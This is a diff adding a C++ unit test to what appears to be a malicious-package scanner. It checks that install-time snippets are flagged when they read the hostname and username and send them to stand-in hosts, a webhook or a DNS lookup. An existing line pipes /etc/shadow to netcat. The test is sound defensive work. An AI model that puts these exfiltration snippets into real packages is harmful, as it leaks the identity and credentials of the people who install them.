@@ -419,6 +419,34 @@ TEST(SecretRead, DocumentsAndTestsAreQuiet) {
   EXPECT_EQ(secretReadCaps("s.sh", "cat /etc/shadow | nc h 1"), caps{"secrets"});
 }
 
+// Who and where it runs, sent away: the dependency-confusion callback, a
+// grabber's webhook report, a DNS lookup that carries the name; the same
+// names read for a log line, a lock file or a greeting stay quiet.
+TEST(IdentitySent, NamesReadAndSentAway) {
+  struct {
+    const char* path;
+    const char* text;
+    bool recon;
+  } cases[] = {
+      {"setup.py",
+       "hostname = socket.gethostname()\nusername = getpass.getuser()\nploads = {'h': hostname, 'u': username}\n"
+       "requests.get('http://cb.example.net', params=ploads)\n",
+       true},
+      {"setup.py", "urlopen('https://x.example.org/?q=' + b64(os.getlogin()))", true},
+      {"setup.py", "h = socket.gethostname()\nwebhook = Webhook.from_url(URL)\nwebhook.send(content=h)\n", true},
+      {"index.js", "const d = { host: os.hostname(), user: os.userInfo().username };\nhttps.request(opts, cb).end(JSON.stringify(d));\n",
+       true},
+      {"setup.py", "socket.gethostbyname(platform.node() + '.cb.example.net')", true},
+      {"log.py", "logging.info('started on %s', socket.gethostname())\n", false},
+      {"lock.py", "owner = getpass.getuser()\nopen(lockfile, 'w').write(owner)\n", false},
+      {"cli.py", "# sends socket.gethostname() with requests.post(...)\n", false},
+      {"docs/guide.md", "h = socket.gethostname()\nrequests.post(u, data=h)\n", false},
+      {"pkg/tests/test_net.py", "h = socket.gethostname()\nrequests.post(u, data=h)\n", false},
+  };
+  for (const auto& c : cases)
+    EXPECT_EQ(identitySentCaps(c.path, c.text) == caps{"recon"}, c.recon) << c.path << ": " << c.text;
+}
+
 // The rules share the answer for the path asked last: asked of paths in any
 // order, repeats and all, it is inv::isDoc's.
 TEST(GapCaps, DocPathAnswersAsTheDocGlobs) {
